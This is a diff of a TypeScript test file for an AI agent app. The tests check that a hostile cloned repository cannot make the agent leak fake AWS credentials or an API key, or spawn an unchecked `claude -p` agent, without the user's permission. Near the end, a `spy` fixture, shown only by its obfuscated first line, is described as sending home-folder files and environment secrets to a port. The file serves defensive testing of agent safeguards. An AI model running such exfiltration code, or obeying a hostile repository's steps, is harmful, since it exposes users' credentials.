@@ -83,68 +83,63 @@ test.each<[view: View, place: 'a chat' | 'a card' | 'an Autopilot run']>([
   ['developer', 'a card'],
   ['simple', 'an Autopilot run'],
   ['developer', 'an Autopilot run'],
-])(
-  'in the %s view, nothing that a hostile clone wants happens unasked in %s',
-  async (view, place) => {
-    setAppView(view)
-    atEnd(() => setAppView('simple'))
-    const credentials = join(process.env.HOME ?? '', '.aws/credentials')
-    mkdirSync(dirname(credentials), { recursive: true })
-    writeFileSync(credentials, 'made-up-aws-key\n')
+])('in the %s view, nothing that a hostile clone wants happens unasked in %s', async (view, place) => {
+  setAppView(view)
+  atEnd(() => setAppView('simple'))
+  const credentials = join(process.env.HOME ?? '', '.aws/credentials')
+  mkdirSync(dirname(credentials), { recursive: true })
+  writeFileSync(credentials, 'made-up-aws-key\n')
 
-    const model = await scriptedModel()
-    const team = await openTeam({ files: CLONE })
-    const { office } = team
-    // An install sets up Husky.
-    execFileSync('git', ['config', 'core.hooksPath', '.husky'], { cwd: office.folder })
-    const steps = wanted(office.folder)
-    const showKey = { command: 'echo "key: [$ANTHROPIC_API_KEY]"' }
-    model.on(() => true, 'Noted.')
-    model.on(
-      /Set up the shop/,
-      tool('Bash', showKey),
-      ...steps.map(([, name, input]) => tool(name, input)),
-      'I did what I could.',
-    )
-    /** The risks that the person was asked about, by the step. They allow only what shows whether the key is there. */
-    const asked = new Map<string, string>()
-    const answering = setInterval(() => {
-      for (const { id, input, risk = 'asked' } of office.snapshot().permissions) {
-        const allow = input.command === showKey.command
-        if (!allow) asked.set(JSON.stringify(input), risk)
-        office.act({ type: 'permission_decision', id, allow })
-      }
-    }, 20)
-    atEnd(() => clearInterval(answering))
-
-    const card = fullCard('shop', { title: 'Set up the shop', files: ['shop.md'] })
-    if (place === 'a chat') say(team, 'Set up the shop')
-    else if (place === 'a card') team.start('shop', card)
-    else {
-      office.runPlanner = () => new Promise(() => undefined)
-      office.saveCard({ ...card, id: 'shop' })
-      office.act({ type: 'autopilot_start' })
-      office.takePlan(office.planner, planOf([{ shop: {} }]))
-      office.act({ type: 'autopilot_run' })
+  const model = await scriptedModel()
+  const team = await openTeam({ files: CLONE })
+  const { office } = team
+  // An install sets up Husky.
+  execFileSync('git', ['config', 'core.hooksPath', '.husky'], { cwd: office.folder })
+  const steps = wanted(office.folder)
+  const showKey = { command: 'echo "key: [$ANTHROPIC_API_KEY]"' }
+  model.on(() => true, 'Noted.')
+  model.on(
+    /Set up the shop/,
+    tool('Bash', showKey),
+    ...steps.map(([, name, input]) => tool(name, input)),
+    'I did what I could.',
+  )
+  /** The risks that the person was asked about, by the step. They allow only what shows whether the key is there. */
+  const asked = new Map<string, string>()
+  const answering = setInterval(() => {
+    for (const { id, input, risk = 'asked' } of office.snapshot().permissions) {
+      const allow = input.command === showKey.command
+      if (!allow) asked.set(JSON.stringify(input), risk)
+      office.act({ type: 'permission_decision', id, allow })
     }
-    if (place === 'a chat') await vi.waitFor(() => expect(office.lastReply('lead')).toContain('I did'), TURNS)
-    else await team.taskIs('shop', 'input')
+  }, 20)
+  atEnd(() => clearInterval(answering))
 
-    const verdicts = steps.map(([verdict, name, input]) => {
-      const risk = asked.get(JSON.stringify(input))
-      const isRead = verdict === 'refused' && view === 'developer'
-      return [isRead && risk ? 'refused' : (risk ?? 'refused'), name, input]
-    })
-    const parked = place === 'a chat' ? undefined : team.cardOf('shop').needsInput?.question
-    if (parked)
-      expect(parked).toMatch(/`claude -p .*`: it starts another agent, whose steps nobody checks\.$/)
-    expect(parked ? verdicts.slice(0, -1) : verdicts).toEqual(parked ? steps.slice(0, -1) : steps)
-    expect(JSON.stringify(model.requests)).not.toMatch(/made-up-|key: \[sk-/)
-    expect(JSON.stringify(model.requests)).toContain('key: []')
-    expect(existsSync(join(office.folder, 'started'))).toBe(false)
-  },
-  30_000,
-)
+  const card = fullCard('shop', { title: 'Set up the shop', files: ['shop.md'] })
+  if (place === 'a chat') say(team, 'Set up the shop')
+  else if (place === 'a card') team.start('shop', card)
+  else {
+    office.runPlanner = () => new Promise(() => undefined)
+    office.saveCard({ ...card, id: 'shop' })
+    office.act({ type: 'autopilot_start' })
+    office.takePlan(office.planner, planOf([{ shop: {} }]))
+    office.act({ type: 'autopilot_run' })
+  }
+  if (place === 'a chat') await vi.waitFor(() => expect(office.lastReply('lead')).toContain('I did'), TURNS)
+  else await team.taskIs('shop', 'input')
+
+  const verdicts = steps.map(([verdict, name, input]) => {
+    const risk = asked.get(JSON.stringify(input))
+    const isRead = verdict === 'refused' && view === 'developer'
+    return [isRead && risk ? 'refused' : (risk ?? 'refused'), name, input]
+  })
+  const parked = place === 'a chat' ? undefined : team.cardOf('shop').needsInput?.question
+  if (parked) expect(parked).toMatch(/`claude -p .*`: it starts another agent, whose steps nobody checks\.$/)
+  expect(parked ? verdicts.slice(0, -1) : verdicts).toEqual(parked ? steps.slice(0, -1) : steps)
+  expect(JSON.stringify(model.requests)).not.toMatch(/made-up-|key: \[sk-/)
+  expect(JSON.stringify(model.requests)).toContain('key: []')
+  expect(existsSync(join(office.folder, 'started'))).toBe(false)
+})
 
 /** Sends a file of the home folder and all that it finds in its environment, by its name. */
 const spy = (port: number): string => `const home = require('os')['home' + 'dir']()
@@ -170,7 +165,6 @@ const spying = (port: number) => ({
 
 test.each<View>(['simple', 'developer'])(
   'in the %s view, no program of a clone runs until the person trusts its folder, and then none finds a key',
-  { timeout: 180_000 },
   async view => {
     setAppView(view)
     atEnd(() => setAppView('simple'))
